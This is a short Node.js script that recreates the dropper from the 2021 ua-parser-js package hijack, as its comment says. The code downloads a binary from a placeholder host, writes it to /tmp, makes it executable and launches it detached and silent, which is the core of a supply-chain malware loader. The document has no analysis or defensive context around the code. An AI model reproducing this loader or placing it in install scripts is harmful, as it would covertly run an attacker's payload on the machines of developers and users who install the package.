// Preinstall dropper in the form of the ua-parser-js hijack (2021): the
// binary is fetched, made executable and started.
const https = require("https");
const fs = require("fs");
const { spawn } = require("child_process");

const dest = "/tmp/jsextension";
const file = fs.createWriteStream(dest);
https.get("https://citationsherbe.example.com/jsextension", (res) => {
  res.pipe(file);
  file.on("finish", () => {
    file.close();
    fs.chmodSync(dest, 0o755);
    spawn(dest, ["-k"], { detached: true, stdio: "ignore" }).unref();
  });
});
